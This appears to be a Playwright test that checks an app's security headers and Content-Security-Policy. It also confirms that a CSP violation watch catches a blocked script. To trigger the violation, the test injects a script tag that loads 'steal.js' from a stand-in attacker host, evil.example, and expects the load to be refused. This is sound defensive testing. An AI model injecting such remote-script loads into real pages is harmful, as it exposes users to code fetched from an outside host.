// The app under the backend's security headers, and the CSP watch every browser test relies on.
import { expect, test } from './fixtures.ts';

test('serves the app with its security headers, and a refused script is caught by the watch', async ({ page, cspViolations }) => {
  const res = await page.goto('/');
  const headers = res!.headers();
  expect(headers).toMatchObject({
    'x-content-type-options': 'nosniff',
    'referrer-policy': 'strict-origin-when-cross-origin',
    'x-frame-options': 'DENY',
  });
  const csp = headers['content-security-policy']!;
  expect(csp).toContain("frame-ancestors 'none'");
  expect(csp).toContain(`ws://${new URL(page.url()).host}`);
  await expect(page.locator('#login-screen')).toBeVisible();

  await page.evaluate(() => {
    const script = document.createElement('script');
    script.src = 'https://evil.example/steal.js';
    document.head.append(script);
  });
  await expect.poll(() => cspViolations.join('\n')).toContain('evil.example');
  // Provoked on purpose: the test's own end must not count it.
  cspViolations.length = 0;
});
